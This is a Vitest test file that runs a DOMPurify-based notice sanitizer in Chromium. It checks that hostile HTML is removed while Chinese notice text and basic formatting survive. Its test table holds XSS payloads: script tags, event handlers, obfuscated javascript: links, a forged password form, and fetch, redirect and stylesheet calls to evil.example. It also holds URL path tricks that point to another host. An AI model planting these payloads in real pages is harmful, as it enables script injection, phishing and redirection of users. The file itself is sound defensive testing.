// The cleaner runs where it runs in the app, in Chromium: a DOM imitation parses HTML too loosely to
// tell what a browser would keep.
import { fileURLToPath } from 'node:url'
import { chromium, type Browser, type Page } from 'playwright-core'
import { build, type Rollup } from 'vite'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
// @ts-expect-error -- the scripts are plain JavaScript, shared with the browser journeys
import * as scripts from '../../../../scripts/lib.mjs'

/**
 * The script module has no types, so the cast states the shape of the two members used here.
 */
const { chromiumArgs, findChromium } = scripts as { chromiumArgs: string[]; findChromium(): string | undefined }

/**
 * Only the media type at the front decides whether inline data counts as a picture; the bytes
 * after it play no part in these tests.
 */
const PNG = 'data:image/png;base64,iVBORw0KGgo='

/**
 * One browser and one page serve the whole suite. The loaded script keeps its purifier between
 * tests, so its hooks are registered once, as in the app.
 */
let browser: Browser
let page: Page

// Bundles cleanNotice.ts with its DOMPurify import in memory and loads it into a blank page. The
// iife format with the name 'notice' puts the module's exports on window.notice, where the helpers
// below find them. Building and launching a browser can be slow, hence the 60-second limit.
beforeAll(async () => {
  const out = (await build({
    configFile: false,
    logLevel: 'silent',
    build: {
      write: false,
      minify: false,
      lib: { entry: fileURLToPath(new URL('./cleanNotice.ts', import.meta.url)), formats: ['iife'], name: 'notice' },
    },
  })) as Rollup.RollupOutput[]
  // A library build answers with an array of outputs, one per format; with a single format the
  // code is the first chunk of the first.
  const code = out[0]!.output[0].code
  const executablePath = findChromium()
  // playwright-core brings no browser of its own, so a missing one is reported here with what to
  // do about it.
  if (!executablePath) throw new Error('No Chromium found: install it or set CHROMIUM_PATH')
  browser = await chromium.launch({ executablePath, args: chromiumArgs })
  page = await browser.newPage()
  await page.setContent('<!doctype html><html><body></body></html>')
  await page.addScriptTag({ content: code })
}, 60_000)
// The browser is undefined if the setup failed before launching it.
afterAll(() => browser?.close())

interface Cleaned {
  html: string
  text: string
  /** every attribute of every element, as "tag@name=value" */
  attributes: string[]
  /** how many elements each selector finds */
  found: Record<string, number>
}

/** Cleans in the page, then parses the result there as the notice screen would draw it. */
function clean(html: unknown, selectors: string[] = []): Promise<Cleaned> {
  // This function runs inside the page and can't see the test's variables, so the input travels as
  // an argument, and the result must be plain data: attributes become strings and matches become
  // counts.
  return page.evaluate(
    ({ html, selectors }) => {
      const api = (window as unknown as { notice: { cleanNotice(h: unknown): string } }).notice
      const out = api.cleanNotice(html)
      const box = document.createElement('div')
      box.innerHTML = out
      return {
        html: out,
        text: box.textContent ?? '',
        attributes: [...box.querySelectorAll('*')].flatMap((el) =>
          [...el.attributes].map((a) => `${el.tagName.toLowerCase()}@${a.name}=${a.value}`),
        ),
        found: Object.fromEntries(selectors.map((s) => [s, box.querySelectorAll(s).length])),
      }
    },
    { html, selectors },
  )
}

function cleanStyle(style: string): Promise<string> {
  // Goes straight to the exported style filter, so a declaration's fate shows without the
  // sanitizer or the picture rules around it.
  return page.evaluate(
    (s) => (window as unknown as { notice: { cleanStyle(s: string): string } }).notice.cleanStyle(s),
    style,
  )
}

describe('hostile notice HTML', () => {
  // Each row holds a case name, the notice's HTML, a selector that must find nothing afterwards
  // and the text that must remain.
  it.each([
    ['a script', '<p>停水通知</p><script>alert(1)</script>', 'script', '停水通知'],
    ['a script in upper case', '<P>通知</P><SCRIPT SRC="https://evil.example/x.js"></SCRIPT>', 'script', '通知'],
    ['an onerror handler', `<img src="${PNG}" onerror="alert(1)">`, '[onerror]', ''],
    [
      'every event handler',
      '<p onclick="x()" onmouseover="x()" ONLOAD="x()">点我</p>',
      '[onclick],[onmouseover],[onload]',
      '点我',
    ],
    ['a javascript: link', '<a href="javascript:alert(1)">核实</a>', 'a[href]', '核实'],
    [
      'a javascript: link hidden by entities and case',
      '<a href="JaVa&#x53;cript&colon;alert(1)">核实</a>',
      'a[href]',
      '核实',
    ],
    ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">案例</a>', 'a[href]', '案例'],
    ['a data: picture that is no picture', '<img src="data:text/html;base64,PHNjcmlwdD4=">', 'img', ''],
    ['a picture with a relative source', '<img src="x" onerror="fetch(\'https://evil.example\')">', 'img', ''],
    [
      'a picture set fetching elsewhere',
      `<img src="${PNG}" srcset="https://evil.example/a.png 2x">`,
      'img[srcset]',
      '',
    ],
    [
      'a form',
      '<form action="https://evil.example"><input name="pw"><button>提交</button></form>密码',
      'form,input,button',
      '密码',
    ],
    ['an iframe', '<iframe src="https://evil.example"></iframe>正文', 'iframe', '正文'],
    ['an object and an embed', '<object data="x.swf"></object><embed src="x.swf">正文', 'object,embed', '正文'],
    [
      'a page-wide style sheet',
      '<p>正文</p><style>body{display:none}</style><link rel="stylesheet" href="https://evil.example/a.css">',
      'style,link',
      '正文',
    ],
    ['a full-screen overlay', '<div style="position:fixed;inset:0;z-index:9999">遮罩</div>', '[style]', '遮罩'],
    [
      'a style fetching an address',
      '<p style="background:url(https://evil.example/p.gif);color:red">字</p>',
      '[style*="url"]',
      '字',
    ],
    ["the app's own classes", '<div class="sys-mask" id="splash">假遮罩</div>', '[class],[id]', '假遮罩'],
    ['an svg with a handler', '<svg onload="alert(1)"><circle r="5"></circle></svg>正文', 'svg,circle', '正文'],
    [
      'a meta refresh and a base',
      '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">正文',
      'meta,base',
      '正文',
    ],
    [
      'media that fetches',
      '<video src="https://evil.example/v.mp4" poster="https://evil.example/p.png"></video><audio src="a.mp3"></audio>正文',
      'video,audio',
      '正文',
    ],
  ])('%s is gone, the text stays', async (_case, html, gone, text) => {
    const out = await clean(html, [gone])
    // The count was taken under the selector itself, so a list such as 'form,input,button' reaches
    // zero only when none of its parts matches.
    expect(out.found[gone]).toBe(0)
    expect(out.text).toContain(text)
    expect(out.attributes.filter((a) => /@on|javascript:|url\(/i.test(a))).toEqual([])
  })
})

describe('what a notice keeps', () => {
  it('keeps text and basic formatting: paragraphs, headings, lists, tables, bold', async () => {
    const html =
      '<h3>标题</h3><p><strong>重要</strong>与<em>提示</em><br>换行</p><ul><li>一</li></ul>' +
      '<table border="1"><tr><th>时间</th></tr><tr><td>周六</td></tr></table>'
    // tr is left out because the table has two rows, and the loop expects each tag exactly once.
    const tags = ['h3', 'p', 'strong', 'em', 'br', 'ul', 'li', 'table', 'th', 'td']
    const out = await clean(html, tags)
    for (const tag of tags) expect(out.found[tag], tag).toBe(1)
    // textContent joins the pieces with nothing between them, so neither br nor the cells leave a
    // gap.
    expect(out.text).toBe('标题重要与提示换行一时间周六')
  })

  it.each([
    ['inline image data', PNG],
    ['a file of this server', '/api/jwt/file/abc.png?sig=1'],
  ])('keeps pictures from %s, fitted to the column whatever case their tag is in', async (_from, src) => {
    // The first picture brings its own width and style in upper-case markup, the second brings
    // only an alt text; both must end up alike.
    const out = await clean(`<IMG SRC="${src}" WIDTH="750" style="width:750px"><img src="${src}" alt="通知">`, ['img'])
    expect(out.found.img).toBe(2)
    const of = (name: string) => out.attributes.filter((a) => a.startsWith(`img@${name}=`))
    expect(of('src')).toEqual([`img@src=${src}`, `img@src=${src}`])
    // The notice's width:750px is not merged in: the style is overwritten after the attributes
    // were filtered.
    expect(of('style')).toEqual(Array(2).fill('img@style=max-width:100%;height:auto;object-fit:cover'))
    // One alt text came with the notice, the other is filled in for the picture that had none.
    expect(of('alt')).toHaveLength(2)
  })

  it('shows a picture hosted elsewhere, which the app may not load, as a link to open it in the browser', async () => {
    const src = 'https://img.example.cn/a.png'
    const out = await clean(`<p>停车场示意图：</p><IMG SRC="${src}" WIDTH="750">`, ['img', 'a.notice-web-picture'])
    expect(out.found).toEqual({ img: 0, 'a.notice-web-picture': 1 })
    // The exact list also proves that nothing of the original tag, such as its WIDTH, is carried
    // over. The class survives because the link is built after the cleaning, which forbids that
    // attribute.
    expect(out.attributes).toEqual([
      'a@class=notice-web-picture',
      `a@href=${src}`,
      'a@target=_blank',
      'a@rel=noopener noreferrer',
    ])
    // The notice text and the address sit in two adjacent spans, so they read here without a
    // space.
    expect(out.text).toBe(`停车场示意图：网络图片，点击在浏览器中查看${src}`)
  })

  // The parser turns &#9; and &#10; into a real tab and line break before the source is tested,
  // and '\\' in these strings is a single backslash.
  it.each([
    ['a backslash after the slash', '/\\evil.example/x.png'],
    ['a backslash later on', '/api/..\\..\\x.png'],
    ['a tab between the slashes', '/&#9;/evil.example/x.png'],
    ['a line break between the slashes', '/&#10;/evil.example/x.png'],
    ['two slashes', '//evil.example/x.png'],
  ])('takes no picture whose path, with %s, a browser reads as another host', async (_n, src) => {
    const out = await clean(`<img src="${src}">正文`, ['img', 'a'])
    expect(out.found).toEqual({ img: 0, a: 0 })
    expect(out.text).toBe('正文')
  })

  it('keeps web links, opening outside the app, and their text; other links become text', async () => {
    const out = await clean(
      '<a href="https://www.gov.cn/" target="_self">中国政府网</a><a href="mailto:a@b.cn">邮件</a>',
    )
    // The notice's target="_self" has become _blank. The mailto link adds nothing to the list
    // because it loses its href, and only links with one get target and rel.
    expect(out.attributes).toEqual(['a@href=https://www.gov.cn/', 'a@target=_blank', 'a@rel=noopener noreferrer'])
    expect(out.text).toBe('中国政府网邮件')
  })

  it('keeps the harmless declarations of a style and drops the rest', async () => {
    // What stays is rebuilt from property and value, so the blanks after colons and semicolons
    // disappear.
    expect(await cleanStyle('color:#b42318; font-weight:bold; position:fixed; z-index:9; text-align:right')).toBe(
      'color:#b42318;font-weight:bold;text-align:right',
    )
    // background-image fails on its name, color on its value; width passes both tests.
    expect(await cleanStyle('background-image:url(x); color: expression(alert(1)); width:100%')).toBe('width:100%')
    // negative margins and indents pull a notice out of its column or blank it
    expect(await cleanStyle('margin:-2000px 0 0; margin-top: -.5em; text-indent:-9999px; margin-left:12px')).toBe(
      'margin-left:12px',
    )
    // The minus sign is found after an opening bracket, as in calc(-1, and also when a blank
    // separates it from its digit, as in '- 3px'.
    expect(await cleanStyle('margin:0 calc(-1 * 100vw); letter-spacing: - 3px; line-height:1.5')).toBe(
      'line-height:1.5',
    )
  })

  // Content that is missing or not a string gives an empty notice instead of an error or the word
  // 'undefined' on the screen.
  it('reads nothing into what is not HTML text', async () => {
    expect((await clean(undefined)).html).toBe('')
    expect((await clean(42)).html).toBe('')
  })
})
